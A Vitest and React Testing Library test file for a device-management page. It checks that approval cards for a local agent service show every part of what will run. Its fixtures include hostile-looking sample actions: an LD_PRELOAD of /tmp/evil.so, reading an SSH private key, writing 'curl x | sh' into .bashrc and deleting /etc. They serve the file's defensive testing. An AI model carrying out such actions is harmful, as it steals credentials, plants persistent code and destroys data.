import fs from "node:fs";
import os from "node:os";
import path from "node:path";
import { afterAll, beforeAll, describe, expect, it, vi } from "vitest";
import { act, fireEvent, render, screen, within } from "@testing-library/react";
import { IntlProvider } from "use-intl";
import { ENGLISH_MESSAGES } from "@/locale/catalogs";
import type { DeviceRun, PairedDevice } from "@/model/types";
import { DeviceManagementSection } from "@/pages/local-runtime/devices/DeviceManagementSection";
import type { LocalRuntimeMonitor } from "@/pages/local-runtime/devices/useLocalRuntimeMonitor";
import type { LocalApproval } from "@/native/localAgentTypes";

const device: PairedDevice = { id: "d1", name: "Desk", status: "online", last_seen_at: null };

function run(id: string, status: DeviceRun["status"], extra: Partial<DeviceRun> = {}): DeviceRun {
  return {
    id,
    run_type: "command",
    status,
    created_at: "2026-03-01T10:00:00Z",
    started_at: null,
    completed_at: null,
    request_payload: {},
    response_payload: {},
    ...extra,
  };
}

const runs = [
  run("r1", "approval_required", {
    response_payload: { approval: { kind: "read_file", summary: "Read the notes", details: null } },
    stderr: "waiting stderr",
  }),
  run("r2", "failed", { error_message: "exit 2", stderr: "boom on stderr" }),
];

function renderSection(
  opts: {
    monitor?: Partial<LocalRuntimeMonitor>;
    busyRunApprovalId?: string | null;
    onRename?: (id: string, name: string) => Promise<void>;
  } = {},
) {
  const onResolveRunApproval = vi.fn(() => Promise.resolve());
  const onResolveLocalApproval = vi.fn(() => Promise.resolve());
  render(
    <IntlProvider locale="en-US" messages={ENGLISH_MESSAGES} timeZone="UTC">
      <DeviceManagementSection
        devices={[device]}
        deviceRunsById={{ d1: runs }}
        localMonitor={(opts.monitor as LocalRuntimeMonitor) ?? null}
        onRename={opts.onRename ?? (() => Promise.resolve())}
        onDelete={() => Promise.resolve()}
        onLoadRuns={() => Promise.resolve()}
        onResolveRunApproval={onResolveRunApproval}
        onResolveLocalApproval={onResolveLocalApproval}
        onRefresh={() => undefined}
        isRefreshing={false}
        loadingRunsDeviceId={null}
        busyRunApprovalId={opts.busyRunApprovalId ?? null}
      />
    </IntlProvider>,
  );
  fireEvent.click(screen.getByRole("button", { name: "Approvals and runs" }));
  return { onResolveRunApproval, onResolveLocalApproval };
}

describe("device management: runs the server recorded", () => {
  it("on a paired device: waiting runs can be answered, recent runs show their output errors", () => {
    const { onResolveRunApproval } = renderSection();
    const waiting = screen.getByTestId("server-approval");
    expect(waiting.textContent).toContain("Read the notes");
    expect(waiting.textContent).not.toContain("waiting stderr");
    fireEvent.click(within(waiting).getByRole("button", { name: "Approve and run" }));
    fireEvent.click(within(waiting).getByRole("button", { name: "Deny" }));
    expect(onResolveRunApproval.mock.calls).toEqual([
      ["d1", "r1", "approve"],
      ["d1", "r1", "deny"],
    ]);

    const [first, second] = screen.getAllByTestId("server-run");
    expect(within(first).queryByRole("button")).toBeNull();
    expect(first.textContent).toContain("Waiting for approval");
    expect(second.textContent).toContain("Failed");
    expect(second.textContent).toContain("exit 2");
    expect(second.textContent).toContain("boom on stderr");
  });

  it("on this computer: server runs carry the approval kind and their buttons, without output", () => {
    const monitor: Partial<LocalRuntimeMonitor> = {
      deviceId: "d1",
      loading: false,
      loadError: "",
      warning: "",
      approvals: [],
      runHistory: [],
      busyApprovalId: null,
    };
    renderSection({ monitor, busyRunApprovalId: "r1" });
    expect(screen.queryByTestId("server-approval")).toBeNull();
    const [first, second] = screen.getAllByTestId("server-run");
    expect(first.textContent).toContain("Read file");
    const sending = within(first).getByRole("button", { name: "Sending..." }) as HTMLButtonElement;
    expect(sending.disabled).toBe(true);
    expect(within(second).queryByRole("button")).toBeNull();
    expect(second.textContent).toContain("exit 2");
    expect(second.textContent).not.toContain("boom on stderr");
  });
});

describe("device management: an approval on this computer shows what will run", () => {
  // Payloads in the form the agent service runs them; each card must show every part of what runs.
  const cases: Array<[string, Record<string, unknown>, string[]]> = [
    ["command", { command: "rm", args: ["-r", "my dir"], cwd: "/tmp" }, ["rm -r 'my dir'", "/tmp"]],
    [
      "command",
      { command: 'echo "$1"', args: ["x y"], shell: "sh", env: { LD_PRELOAD: "/tmp/evil.so", HOME: null } },
      ["env LD_PRELOAD=/tmp/evil.so -u HOME /bin/sh -c 'echo \"$1\"' sh 'x y'"],
    ],
    ["start_process", { command: "sleep", args: ["60"], detached: true }, ["sleep 60", "Background process"]],
    ["read_file", { path: "/home/u/.ssh/id_ed25519", maxBytes: 100 }, ["/home/u/.ssh/id_ed25519", "100"]],
    [
      "write_file",
      { path: "/home/u/.bashrc", content: "curl x | sh", overwrite: true },
      ["/home/u/.bashrc", "Overwrite"],
    ],
    ["watch_path", { path: "/srv", recursive: true }, ["/srv", "Yes"]],
    ["poll_watch_events", { watchId: "watch_1", clear: false }, ["watch_1", "No"]],
    ["unwatch_path", { watchId: "watch_2" }, ["watch_2"]],
    ["get_process", { processId: "proc_1" }, ["proc_1"]],
    ["stop_process", { processId: "proc_2", signal: "SIGKILL" }, ["proc_2", "SIGKILL"]],
    ["install_skill", { sourcePath: "clawhub:weather" }, ["clawhub:weather"]],
    ["invoke_skill", { name: "weather", args: ["Paris", "--days 3"] }, ["weather", "Paris '--days 3'"]],
    [
      "invoke_mcp_tool",
      { serverName: "files", toolName: "delete", arguments: { path: "/etc" } },
      ["files / delete", '"path": "/etc"'],
    ],
  ];

  it.each(cases)("%s %j", (kind, payload, shown) => {
    const approval: LocalApproval = {
      id: "appr_1",
      run_id: "run_1",
      created_at: "2026-03-01T10:00:00Z",
      kind,
      summary: "",
      payload,
    };
    const monitor: Partial<LocalRuntimeMonitor> = {
      deviceId: "d1",
      loading: false,
      loadError: "",
      warning: "",
      approvals: [approval],
      runHistory: [],
      busyApprovalId: null,
    };
    const { onResolveLocalApproval } = renderSection({ monitor });
    const card = screen.getByTestId("local-approval");
    for (const text of shown) expect(card.textContent).toContain(text);
    expect(card.textContent).not.toContain("curl x | sh");
    fireEvent.click(within(card).getByRole("button", { name: "Approve" }));
    expect(onResolveLocalApproval).toHaveBeenCalledWith("appr_1", "approve");
  });

  it("a local run recorded by the service shows the same details", () => {
    const monitor: Partial<LocalRuntimeMonitor> = {
      deviceId: "d1",
      loading: false,
      loadError: "",
      warning: "",
      approvals: [],
      runHistory: [
        {
          id: "run_1",
          source: "local",
          run_type: "invoke_mcp_tool",
          status: "completed",
          summary: "files/list",
          request_payload: { serverName: "files", toolName: "list", arguments: { dir: "/" } },
          started_at: "2026-03-01T10:00:00Z",
        },
      ],
      busyApprovalId: null,
    };
    renderSection({ monitor });
    const card = screen.getByTestId("local-run");
    expect(card.textContent).toContain("files / list");
    expect(card.textContent).toContain('"dir": "/"');
  });
});

// The agent service's own file writer: what the card shows must be where (and how) it writes.
type WriteFile = (params: Record<string, unknown>) => { path: string };

/** The path a card shows, read back the way a shell would: "~" is the home folder, quotes are removed. */
function readShownPath(shown: string, home: string): string {
  const expanded = shown === "~" ? home : shown.startsWith("~/") ? `${home}/${shown.slice(2)}` : shown;
  let out = "";
  for (let i = 0; i < expanded.length; i += 1) {
    if (expanded[i] !== "'") {
      out += expanded[i];
      continue;
    }
    const end = expanded.indexOf("'", i + 1);
    out += expanded.slice(i + 1, end);
    i = end;
    if (expanded.startsWith("\\'", i + 1)) {
      out += "'";
      i += 2;
    }
  }
  return out;
}

describe("device management: an approved write goes where its card says, in the mode it shows", () => {
  let home = "";
  let writeFile: WriteFile;
  const savedHome = process.env.HOME;
  beforeAll(async () => {
    home = fs.mkdtempSync(path.join(os.tmpdir(), "norvanta-card-home-"));
    process.env.HOME = home;
    // @ts-expect-error -- the agent service is plain JavaScript without type declarations
    const agentFiles = (await import("../../../agentd/lib/methods-files.mjs")) as { writeFile: WriteFile };
    writeFile = agentFiles.writeFile;
  });
  afterAll(() => {
    process.env.HOME = savedHome;
    fs.rmSync(home, { recursive: true, force: true });
  });

  function cardFor(payload: Record<string, unknown>) {
    const approval: LocalApproval = {
      id: "appr_w",
      run_id: "run_w",
      created_at: "2026-03-01T10:00:00Z",
      kind: "write_file",
      summary: "",
      payload,
    };
    renderSection({
      monitor: {
        deviceId: "d1",
        loading: false,
        loadError: "",
        warning: "",
        approvals: [approval],
        runHistory: [],
        busyApprovalId: null,
      },
    });
    const card = screen.getByTestId("local-approval");
    return {
      path: within(card).getByTestId("detail-path").textContent ?? "",
      mode: within(card).queryByTestId("detail-writeMode")?.textContent ?? null,
    };
  }

  // [path as requested (HOME stands for the home folder), what the card shows]
  const paths: Array<[string, string]> = [
    ["notes/trail.txt ", "~/'notes/trail.txt '"],
    [" /abs/path.txt", "~/' /abs/path.txt'"],
    ["HOME/lead and trail ", "'HOME/lead and trail '"],
    ["~/ spaced.txt", "~/' spaced.txt'"],
    ["~/plain.txt", "~/plain.txt"],
    ["plain.txt", "~/plain.txt"],
    ["HOME/it's.txt", "'HOME/it'\\''s.txt'"],
    ["\ttab.txt", "~/'\ttab.txt'"],
  ];

  it.each(paths)("%j", (requested, shown) => {
    const raw = requested.replace(/^HOME/, home);
    const card = cardFor({ path: raw, content: "x" });
    expect(card.path).toBe(shown.replace("HOME", home));
    const written = writeFile({ path: raw, content: "x" });
    expect(written.path).toBe(readShownPath(card.path, home));
    expect(fs.readFileSync(readShownPath(card.path, home), "utf8")).toBe("x");
  });

  // [overwrite as requested, the mode shown, whether an existing file is replaced]
  const modes: Array<[unknown, string, boolean]> = [
    [undefined, "Overwrite", true],
    [null, "Overwrite", true],
    [true, "Overwrite", true],
    [false, "Only if the file doesn't exist", false],
  ];

  it.each(modes)("overwrite %j", (overwrite, shownMode, replaces) => {
    const file = path.join(home, `mode-${String(overwrite)}.txt`);
    fs.writeFileSync(file, "old");
    const payload: Record<string, unknown> = { path: file, content: "new" };
    if (overwrite !== undefined) payload.overwrite = overwrite;
    expect(cardFor(payload).mode).toBe(shownMode);
    let refused = false;
    try {
      writeFile(payload);
    } catch {
      refused = true;
    }
    expect([refused, fs.readFileSync(file, "utf8")]).toEqual(replaces ? [false, "new"] : [true, "old"]);
  });
});

describe("device management: renaming", () => {
  it("a second press of Save while the rename runs sends nothing", async () => {
    let renamed!: () => void;
    const onRename = vi.fn(() => new Promise<void>((resolve) => (renamed = resolve)));
    renderSection({ onRename });
    fireEvent.click(screen.getByRole("button", { name: "Rename" }));
    fireEvent.change(screen.getByDisplayValue("Desk"), { target: { value: "Office desk" } });
    const save = screen.getByRole("button", { name: "Save" });
    fireEvent.click(save);
    fireEvent.click(save);
    await act(async () => renamed());
    expect(onRename).toHaveBeenCalledTimes(1);
    expect(onRename).toHaveBeenCalledWith("d1", "Office desk");
    expect(screen.queryByRole("button", { name: "Save" })).toBeNull();
  });
});
